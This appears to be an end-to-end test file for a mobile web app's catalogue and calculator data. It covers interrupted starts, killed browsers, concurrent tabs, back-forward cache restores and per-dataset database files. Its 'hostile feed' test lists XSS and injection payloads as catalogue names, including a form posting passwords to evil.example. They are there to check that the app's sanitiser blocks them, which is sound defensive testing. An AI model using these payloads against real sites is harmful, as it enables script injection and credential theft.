import { mkdtempSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import type { BrowserContext, Page } from 'playwright-core';
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { bumpVersion, replaceCatalogue, replaceStripTypes } from '../../service/database';
import { categoryArray, productCategoryArray, productsArray } from '../../src/content/catalogue';
import { stripTypeArray } from '../../src/content/strips';
import { browserOnProfile, launchBrowser, phoneScreen, picturesKept, shownMessage, startSystem, type System } from './harness';

/**
 * The local data against what phones do to it: pages left in the middle of a
 * first start, a browser killed, two tabs writing in turn, a page coming back
 * from the back-forward cache, and feeds that try to take over the screen.
 */

let system: System;
beforeAll(async () => (system = await startSystem()));
afterAll(async () => system.close());

const builtInCategories = categoryArray.map((category) => category.name);
const builtInStrips = stripTypeArray.map((strip) => strip.name).sort((a, b) => (a < b ? -1 : 1));
beforeEach(async () => {
  await replaceCatalogue(system.store, { categories: categoryArray, products: productsArray, links: productCategoryArray });
  await replaceStripTypes(system.store, stripTypeArray);
});

const categoryNames = (page: Page) => page.locator('#pro-categories .name-box').allInnerTexts();
const stripNames = (page: Page) => page.locator('#striptype option').allTextContents();

async function catalogueShown(page: Page, base: string): Promise<string[]> {
  await page.goto(`${base}/index.html`);
  await page.locator('#pro-categories .cat-wrapper').first().waitFor({ timeout: 10_000 });
  return categoryNames(page);
}

async function calculatorShown(page: Page, base: string): Promise<string[]> {
  await page.goto(`${base}/calculator.html`);
  await page.locator('#striptype option').first().waitFor({ state: 'attached', timeout: 10_000 });
  return stripNames(page);
}

/** The database work of a first start, slowed as a phone's is, so that leaving the page can cut into it. */
async function phoneSpeed(page: Page): Promise<void> {
  const cdp = await page.context().newCDPSession(page);
  await cdp.send('Emulation.setCPUThrottlingRate', { rate: 6 });
}

// Moments after the page starts loading at which the user leaves; they cover the engine's start,
// the seeding and its write, the read and the version check.
const moments = [0, 40, 80, 120, 160, 200, 250, 300, 400, 600];

describe('a first start cut off', () => {
  it.each(moments)('by leaving the page after %i ms leaves a catalogue and a calculator that work on the next visit', async (delay) => {
    const { page } = await system.phone();
    await phoneSpeed(page);
    for (const screen of ['index', 'calculator']) {
      await page.goto(`${system.base}/${screen}.html`, { waitUntil: 'commit' });
      await page.waitForTimeout(delay);
      await page.goto(`${system.base}/aboutus.html`);
    }
    expect(await catalogueShown(page, system.base)).toEqual(builtInCategories);
    expect(await calculatorShown(page, system.base)).toEqual(builtInStrips);
  });

  it.each([150, 300, 600, 1200])('by killing the browser after %i ms leaves whole data for the next start', async (delay) => {
    const profile = mkdtempSync(join(tmpdir(), 'ostrel-profile-'));
    try {
      const first = await browserOnProfile(profile);
      const page = await first.browser.contexts()[0]!.newPage();
      await phoneSpeed(page);
      await page.goto(`${system.base}/index.html`, { waitUntil: 'commit' });
      await page.waitForTimeout(delay);
      await first.kill();
      const again = await browserOnProfile(profile);
      try {
        const next = await again.browser.contexts()[0]!.newPage();
        expect(await catalogueShown(next, system.base)).toEqual(builtInCategories);
        // Whatever the key-value store kept, it agrees with the tables once the visit has started.
        await next.waitForFunction(() => localStorage.getItem('catalog') === '1');
      } finally {
        await again.kill();
      }
    } finally {
      rmSync(profile, { recursive: true, force: true, maxRetries: 10, retryDelay: 100 });
    }
  });
});

/** What a page frozen in the back-forward cache may hold of the database, kept from ending by another page. */
const holds = {
  'its creation': `
    const opening = indexedDB.open('ostrel-sqlite', 1);
    opening.onupgradeneeded = () => keepBusy(opening.transaction, opening.result.createObjectStore('files'));`,
  'a transaction': `
    const opening = indexedDB.open('ostrel-sqlite', 1);
    opening.onupgradeneeded = () => opening.result.createObjectStore('files');
    opening.onsuccess = () => {
      const transaction = opening.result.transaction('files', 'readwrite');
      keepBusy(transaction, transaction.objectStore('files'));
    };`,
};

/** The time limits of one step the page waits out: once it has asked that many opens and transactions, the time it is given. */
type Limits = readonly (readonly [asked: number, ms: number])[];
const limitsOf: Record<keyof typeof holds, Limits> = {
  'its creation': [[1, 5_100]],
  'a transaction': [
    [2, 8_100],
    [4, 8_100],
  ],
};

describe('a database another page holds', () => {
  it.each(Object.keys(holds) as (keyof typeof holds)[])('in %s has the next page say so after one step’s time limits, and read once it is let go', async (held) => {
    const browser = await launchBrowser([], { backForwardCache: true });
    try {
      await heldDatabaseTold(await browser.newContext(phoneScreen), holds[held], limitsOf[held]);
    } finally {
      await browser.close();
    }
  });

  it('in its creation leaves no search waiting: a word typed once the data is there finds it', async () => {
    const { context, page } = await system.phone();
    const holder = await holdDatabase(context, holds['its creation']);
    await catalogueTold(page, limitsOf['its creation']);
    await page.tap('#dialog-ok');
    // Typed while the database does not answer: its read fails, and must not stay the search's.
    await page.fill('#productSearchInput', 'o');
    await holder.letGo();
    await page.clock.resume();
    await page.locator('html[data-answered]').waitFor({ state: 'attached' });
    // Another tab makes the data, as the app does when opened again.
    const next = await context.newPage();
    await catalogueShown(next, system.base);
    await next.locator('#activity-indicator').waitFor({ state: 'hidden' });
    await page.fill('#productSearchInput', 'orbit');
    await page.locator('#products .title', { hasText: '“ORBIT”' }).waitFor();
  });
});

/** Another page of the phone's that holds the database as `hold` says, till it is let go. */
async function holdDatabase(context: BrowserContext, hold: string): Promise<{ letGo(): Promise<void> }> {
  const holder = await context.newPage();
  await holder.goto(`${system.base}/aboutus.html`);
  await holder.evaluate(`new Promise((resolve) => {
    const keepBusy = (transaction, store) => {
      const next = () => { if (!('letGo' in window)) store.count().onsuccess = next; };
      next();
      resolve();
    };
    ${hold}
  })`);
  return { letGo: () => holder.evaluate(() => void Object.assign(window, { letGo: true })) };
}

/**
 * Marks on the page's root what it asks of the local database: `asked`, the
 * opens and transactions asked; `answered`, once an open has; `cached`, once
 * the page came back from the back-forward cache.
 */
async function markDatabaseAsks(page: Page): Promise<void> {
  await page.addInitScript(() => {
    // Read when used: the document has no root yet when this runs.
    const marks = () => document.documentElement.dataset;
    const ask = () => (marks()['asked'] = String(Number(marks()['asked'] ?? 0) + 1));
    const open = IDBFactory.prototype.open;
    IDBFactory.prototype.open = function (this: IDBFactory, ...args: Parameters<IDBFactory['open']>) {
      const request = open.apply(this, args);
      if (args[0] === 'ostrel-sqlite') {
        ask();
        request.addEventListener('success', () => (marks()['answered'] = 'true'));
      }
      return request;
    };
    const transaction = IDBDatabase.prototype.transaction;
    IDBDatabase.prototype.transaction = function (this: IDBDatabase, ...args: Parameters<IDBDatabase['transaction']>) {
      if (this.name === 'ostrel-sqlite') ask();
      return transaction.apply(this, args);
    };
    addEventListener('pageshow', (event) => event.persisted && (marks()['cached'] = 'true'));
  });
}

/**
 * Opens the catalogue on a clock that moves only as the test moves it, from
 * the page's first ask of the database: by the time limits of one step, each
 * given once the page has asked that many opens and transactions. The page
 * must then have said that its data could not be opened.
 */
async function catalogueTold(page: Page, limits: Limits): Promise<void> {
  await markDatabaseAsks(page);
  await page.clock.install();
  await page.goto(`${system.base}/index.html`);
  await page.waitForFunction(() => document.documentElement.dataset['asked']);
  await page.clock.pauseAt((await page.evaluate(() => Date.now())) + 500);
  for (const [asked, ms] of limits) {
    await page.waitForFunction((count) => Number(document.documentElement.dataset['asked']) >= count, asked);
    await page.clock.runFor(ms);
  }
  await page.locator('#dialog-box').waitFor({ timeout: 3_000 });
  expect(await shownMessage(page)).toContain('The app’s data on this phone could not be opened. Please close the app and open it again.');
}

async function heldDatabaseTold(context: BrowserContext, hold: string, limits: Limits): Promise<void> {
  const page = await context.newPage();
  const holder = await holdDatabase(context, hold);
  await catalogueTold(page, limits);

  // Once let go, the same page reads when it comes back, and so does a new one.
  await holder.letGo();
  await context.clock.resume();
  await page.locator('html[data-answered]').waitFor({ state: 'attached' });
  await page.tap('#dialog-ok');
  // A page left while it still fetches (the frame's pictures into their cache) is not kept in the cache.
  await picturesKept(page);
  await page.goto(`${system.base}/aboutus.html`);
  await page.goBack({ waitUntil: 'commit' });
  await page.locator('html[data-cached]').waitFor({ state: 'attached' });
  // The first screen is drawn without the database: the busy indicator goes only once the data was read.
  await page.locator('#activity-indicator').waitFor({ state: 'hidden' });
  expect(await shownMessage(page)).toBeNull();
  const next = await context.newPage();
  expect(await catalogueShown(next, system.base)).toEqual(builtInCategories);
  await next.locator('#activity-indicator').waitFor({ state: 'hidden' });
}

describe('two pages of the app', () => {
  it('in two tabs never write over each other’s tables', async () => {
    const { context, page: catalogueTab } = await system.phone();
    // The catalogue tab holds its copy of the database while the other tab seeds the strips; its
    // version check answers only then, with a new catalogue to store.
    let answerVersionCheck!: () => void;
    const calculatorSeeded = new Promise<void>((resolve) => (answerVersionCheck = resolve));
    await catalogueTab.route('**/mobapp/version-json', async (route) => {
      await calculatorSeeded;
      await route.continue();
    });
    const renamed = categoryArray.map((category) => ({ ...category, name: `NEW ${category.name}` }));
    await replaceCatalogue(system.store, { categories: renamed, products: productsArray, links: productCategoryArray });
    const version = String(await bumpVersion(system.store, 'catalogue'));
    expect(await catalogueShown(catalogueTab, system.base)).toEqual(builtInCategories);

    const calculatorTab = await context.newPage();
    expect(await calculatorShown(calculatorTab, system.base)).toEqual(builtInStrips);
    answerVersionCheck();
    await catalogueTab.waitForFunction((expected) => localStorage.getItem('catalog') === expected, version);
    await catalogueTab.waitForFunction(() => document.querySelector('#pro-categories .name-box')?.textContent?.startsWith('NEW'));

    // Both data sets are whole: the refresh did not write back the tab's stale copy.
    expect(await calculatorShown(calculatorTab, system.base)).toEqual(builtInStrips);
    expect(await catalogueShown(calculatorTab, system.base)).toEqual(renamed.map((category) => category.name));
  });

  it('coming back from the back-forward cache reads the newest data, checks again, and keeps the other screen’s', async () => {
    const browser = await launchBrowser([], { backForwardCache: true });
    try {
      const context = await browser.newContext(phoneScreen);
      const page = await context.newPage();
      await page.addInitScript(() =>
        addEventListener('pageshow', (event) => {
          if (event.persisted) (window as unknown as { restored: boolean }).restored = true;
        }),
      );
      expect(await calculatorShown(page, system.base)).toEqual(builtInStrips);
      await page.waitForFunction(() => localStorage.getItem('calculator_ver') === '1');
      // A page left while it still fetches (the frame's pictures into their cache) is not kept in the cache.
      await picturesKept(page);
      expect(await catalogueShown(page, system.base)).toEqual(builtInCategories);
      await page.waitForFunction(() => localStorage.getItem('catalog') === '1');

      const renamed = stripTypeArray.map((strip) => ({ ...strip, name: `NEW ${strip.name}` }));
      await replaceStripTypes(system.store, renamed);
      const version = String(await bumpVersion(system.store, 'strips'));
      await page.evaluate(() => history.back());
      await page.waitForFunction(() => (window as unknown as { restored?: boolean }).restored, undefined, { timeout: 10_000 });
      await page.waitForFunction((expected) => localStorage.getItem('calculator_ver') === expected, version);
      await page.waitForFunction(() => document.querySelector('#striptype option')?.textContent?.startsWith('NEW'));

      // The refresh on the restored page started from the stored file, which holds the catalogue too.
      expect(await catalogueShown(page, system.base)).toEqual(builtInCategories);
      await context.close();
    } finally {
      await browser.close();
    }
  });
});

describe('a hostile feed', () => {
  // Each name tries one way to run code, take over the frame, or reach a foreign site.
  const vectors = [
    '<img src="x" onerror="window.ran = \'img\'">',
    '<svg onload="window.ran = \'svg\'"><circle r="1"></circle></svg>',
    '<a href="javascript:window.ran = \'link\'">link</a>',
    '<iframe src="javascript:parent.ran = \'iframe\'"></iframe>',
    '<math><mtext><table><mglyph><style><img src=x onerror="window.ran = \'mxss\'">',
    '<noscript><p title="</noscript><img src=x onerror=window.ran=\'noscript\'>">',
    '<b id="dialog-box">captured</b>',
    '<span id="backbtn">no way back</span>',
    '<style>#footer { display: none } body { background: url(http://evil.example/bg.png) }</style>',
    '<p style="position: fixed; inset: 0; background: url(http://evil.example/cover.png)">cover</p>',
    '<span class="native-dialog-backdrop">overlay</span>',
    '<form action="http://evil.example/steal"><input type="password" name="pw"><button>Log in</button></form>',
    '<img src="http://evil.example/track.png" alt="tracker">',
    '<link rel="stylesheet" href="http://evil.example/x.css"><meta http-equiv="refresh" content="0; url=http://evil.example/"><base href="http://evil.example/">',
    '<object data="http://evil.example/x.swf"></object><embed src="http://evil.example/x.swf">',
    '<b>BOLD</b> <i>kept</i>',
  ];

  it('keeps its formatting, and nothing of it runs, covers the frame or reaches another site', async () => {
    await replaceCatalogue(system.store, {
      categories: vectors.map((name, index) => ({ ...(categoryArray[index] ?? { ...categoryArray[0]!, id: 900 + index }), name })),
      products: productsArray,
      links: productCategoryArray,
    });
    const version = String(await bumpVersion(system.store, 'catalogue'));
    // With its service worker, so that the catalogue opens offline below.
    const { page, context } = await system.phone({ hostileContent: true, serviceWorkers: true });
    const foreign: string[] = [];
    page.on('request', (request) => {
      if (!request.url().startsWith(system.base)) foreign.push(request.url());
    });
    await context.route(/^https?:\/\/(?!127\.0\.0\.1)/, (route) => route.abort());
    await page.goto(`${system.base}/index.html`);
    await page.evaluate(() => navigator.serviceWorker.ready);
    await page.waitForFunction((expected) => localStorage.getItem('catalog') === expected, version);
    await page.waitForFunction(() => document.querySelectorAll('#pro-categories b').length > 0);
    await page.waitForTimeout(500);

    expect(await page.evaluate(() => (window as unknown as { ran?: string }).ran)).toBeUndefined();
    expect(foreign).toEqual([]);
    // Formatting stays; no element of a name carries an id, a class, a style or anything interactive.
    expect(await page.locator('#pro-categories .name-box b', { hasText: 'BOLD' }).count()).toBe(1);
    const names = page.locator('#pro-categories .name-box');
    expect(await names.locator('[id], [class], [style], style, form, input, button, iframe, object, embed, link, meta, base, svg, math').count()).toBe(0);
    expect(await page.locator('#footer').isVisible()).toBe(true);
    expect(await page.locator('#dialog-box').count()).toBe(1);

    // The frame still works: the way back, and the message dialog with its OK.
    await page.locator('.cat-wrapper').nth(7).tap();
    await page.locator('#products').waitFor();
    await page.tap('#backbtn');
    await page.locator('#pro-categories').waitFor();
    await context.setOffline(true);
    await page.goto(`${system.base}/index.html`);
    await page.locator('#dialog-box').waitFor();
    expect(await shownMessage(page)).toContain('Please enable your network connection');
    await page.tap('#dialog-ok');
    await page.locator('#dialog-box').waitFor({ state: 'hidden' });
    expect(await page.locator('#dialog-overlay').isVisible()).toBe(false);
  });
});

describe('each data set in a database file of its own', () => {
  /** Every stored file's generation, by file name. */
  const generations = (page: Page) =>
    page.evaluate(
      () =>
        new Promise<Record<string, number>>((resolve, reject) => {
          const opening = indexedDB.open('ostrel-sqlite');
          opening.onerror = () => reject(opening.error);
          opening.onsuccess = () => {
            const store = opening.result.transaction('files').objectStore('files');
            const [keys, values] = [store.getAllKeys(), store.getAll()];
            values.onsuccess = () => {
              const found: Record<string, number> = {};
              keys.result.forEach((key, index) => {
                if (String(key).endsWith('#generation')) found[String(key).replace('#generation', '')] = values.result[index] as number;
              });
              opening.result.close();
              resolve(found);
            };
          };
        }),
    );
  const caughtUp = (page: Page, key: string, version: string) => page.waitForFunction(([name, value]) => localStorage.getItem(name!) === value, [key, version] as const);

  it('a refresh of the strips stores nothing of the catalogue', async () => {
    const { page } = await system.phone();
    await catalogueShown(page, system.base);
    await expect.poll(async () => Object.keys(await generations(page))).toEqual(['ostrel/catalog']);
    await calculatorShown(page, system.base);
    await expect.poll(async () => Object.keys(await generations(page)).sort()).toEqual(['ostrel/calculator_ver', 'ostrel/catalog']);
    await page.locator('#activity-indicator').waitFor({ state: 'hidden' }).catch(() => undefined);
    await page.waitForTimeout(500);
    const before = await generations(page);

    await replaceStripTypes(system.store, stripTypeArray.slice(1));
    const version = String(await bumpVersion(system.store, 'strips'));
    await calculatorShown(page, system.base);
    await caughtUp(page, 'calculator_ver', version);
    const after = await generations(page);
    expect(after['ostrel/catalog']).toBe(before['ostrel/catalog']);
    expect(after['ostrel/calculator_ver']).toBeGreaterThan(before['ostrel/calculator_ver']!);
  });

  it('starts from the database the data sets shared before, keeping what it held', async () => {
    const { page } = await system.phone();
    await replaceCatalogue(system.store, { categories: categoryArray.map((category) => ({ ...category, name: `KEPT ${category.name}` })), products: productsArray, links: productCategoryArray });
    const version = String(await bumpVersion(system.store, 'catalogue'));
    await catalogueShown(page, system.base);
    await caughtUp(page, 'catalog', version);
    // The catalogue's tables as an older app kept them: in the shared file, with none of its own.
    await page.goto(`${system.base}/aboutus.html`);
    await page.evaluate(
      () =>
        new Promise<void>((resolve, reject) => {
          const opening = indexedDB.open('ostrel-sqlite');
          opening.onsuccess = () => {
            const transaction = opening.result.transaction('files', 'readwrite');
            const store = transaction.objectStore('files');
            const read = store.get('ostrel/catalog');
            read.onsuccess = () => {
              store.put(read.result, 'ostrel');
              store.delete('ostrel/catalog');
              store.delete('ostrel/catalog#generation');
            };
            transaction.oncomplete = () => {
              opening.result.close();
              resolve();
            };
            transaction.onerror = () => reject(transaction.error);
          };
        }),
    );
    let feedsAsked = 0;
    page.on('request', (request) => void (/category-json|product-json/.test(request.url()) && (feedsAsked += 1)));
    await catalogueShown(page, system.base);
    await page.locator('#activity-indicator').waitFor({ state: 'hidden' });
    await page.waitForTimeout(300);
    expect(await categoryNames(page)).toEqual(builtInCategories.map((name) => `KEPT ${name}`));
    expect(feedsAsked).toBe(0);
  });
});
